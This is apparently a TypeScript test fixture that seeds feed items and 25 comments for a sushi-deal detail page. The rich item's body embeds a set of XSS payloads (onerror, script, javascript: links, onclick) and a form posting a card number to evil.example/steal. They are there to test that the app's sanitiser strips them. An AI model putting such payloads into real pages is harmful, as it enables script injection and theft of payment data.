// Feed-item pages worth looking at: one body with styles, pictures, a link and markup that must never
// run (the app shows it through its sanitiser), one item with nothing to open and no pictures, and
// one item with 25 comments to page through.
import { asset, local } from '../assets'
import { tri } from '../i18n'
import type { Comment, FeedEntry } from '../types'
import { stamp } from './time'

/** How many items each recommendation list holds: a full page and a short one. */
export const RECOMMENDED = 13

/** The sushi deal: its body carries the styled and the hostile markup, and 25 comments. */
export const RICH_FEED_ID = 2
/** An article without a call to action and without pictures. */
export const PLAIN_FEED_ID = 18
export const RICH_COMMENTS = 25

// What a careless or hostile editor could put in a body; each line would set the flag if it ran.
const hostile = (prize: string, quick: string, pay: string) =>
  [
    `<img src=x onerror="window.__pwned=1">`,
    `<script>window.__pwned=1</script>`,
    `<iframe src="javascript:parent.__pwned=1" srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
    `<p><a href="javascript:window.__pwned=1" data-test="hostile-link">${prize}</a></p>`,
    `<p onclick="window.__pwned=1" data-test="hostile-paragraph">${quick}</p>`,
    `<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciLz4=" data-test="hostile-data-picture">`,
    `<svg><script>window.__pwned=1</script></svg>`,
    `<object data="javascript:window.__pwned=1"></object>`,
    `<form action="https://evil.example/steal"><input name="card"><button>${pay}</button></form>`,
  ].join('')

function richBody(
  heading: string,
  lead: string,
  more: string,
  linkText: string,
  bait: string[],
): string {
  return (
    `<h2 style="font-size: 18px; color: #12724a; margin: 0 0 8px;">${heading}</h2>` +
    `<p style="font-size: 15px; line-height: 24px; margin: 0 0 12px;" data-test="styled-paragraph">${lead}</p>` +
    `<img src="${asset('img/gallery/g1.jpg')}" style="width: 100%; border-radius: 8px;" data-test="body-picture" />` +
    `<p style="font-size: 15px; line-height: 24px; margin: 12px 0;"><strong>${more}</strong></p>` +
    // the picture's address holds "300px": the px step must leave it alone
    `<img src="${asset('img/gallery/banner-300px.jpg')}" style="width: 300px; max-width: 100%;" data-test="body-picture-300px" />` +
    `<p style="font-size: 15px; margin: 12px 0;"><a href="${local('static-sandbox/promo.html')}" data-test="body-link">${linkText}</a></p>` +
    hostile(bait[0] ?? '', bait[1] ?? '', bait[2] ?? '')
  )
}

/** The seed feed with the two special items put in place. */
export function withFeedDetails(feed: FeedEntry[]): FeedEntry[] {
  return feed.map((entry) => {
    if (entry.id === RICH_FEED_ID) {
      return {
        ...entry,
        content: tri(
          richBody(
            'Sushi without a clock',
            'Two hours of freshly made sushi, nigiri and warm dishes, ordered at the table.',
            'Weekdays from 12:00 to 17:00.',
            'See the menu',
            ['Win a free dinner', 'Booking is quick.', 'Pay'],
          ),
          richBody(
            'Sushi zonder klok',
            'Twee uur lang vers gemaakte sushi, nigiri en warme gerechten, besteld aan tafel.',
            'Doordeweeks van 12:00 tot 17:00.',
            'Bekijk het menu',
            ['Win een gratis diner', 'Reserveren gaat snel.', 'Betalen'],
          ),
          richBody(
            '畅吃寿司',
            '两小时现做寿司、握寿司和热菜，在餐桌上点单。',
            '工作日 12:00 至 17:00。',
            '查看菜单',
            ['赢取免费晚餐', '预订很快捷。', '支付'],
          ),
        ),
      }
    }
    if (entry.id === PLAIN_FEED_ID) {
      const paragraph = (text: string) =>
        `<p style="font-size: 15px; line-height: 24px;">${text}</p>`
      return {
        ...entry,
        gallery: [],
        cta_link: '',
        link_name: tri('', '', ''),
        content: tri(
          paragraph(entry.summary.en),
          paragraph(entry.summary.nl),
          paragraph(entry.summary.zh),
        ),
      }
    }
    return entry
  })
}

const people = [
  ['Daan', 'a2'],
  ['Pieter', 'a4'],
  ['Lotte', 'a5'],
  ['Mark', 'a6'],
  ['Sanne de Vries', 'a1'],
] as const

const remarks = [
  'The salmon nigiri was excellent.',
  'Two hours is plenty, we were full after one.',
  'Lekker en snel, de tablet werkt goed.',
  'Busy on Wednesdays, book ahead.',
  '寿司很新鲜，服务也很好。',
]

/** The seed comments, with those of the sushi deal replaced by 25 of its own. */
export function withDetailComments(comments: Comment[]): Comment[] {
  const kept = comments.filter((comment) => comment.feedId !== RICH_FEED_ID)
  let next = Math.max(0, ...comments.map((comment) => comment.id)) + 1
  const own: Comment[] = Array.from({ length: RICH_COMMENTS }, (_, i) => {
    const [userName, avatar] = people[i % people.length]!
    return {
      id: next++,
      feedId: RICH_FEED_ID,
      userName,
      avatar: asset(`img/avatars/${avatar}.svg`),
      content: `${remarks[i % remarks.length]!} (#${RICH_COMMENTS - i})`,
      at: stamp(-(i + 1) * 5),
    }
  })
  return [...kept, ...own]
}
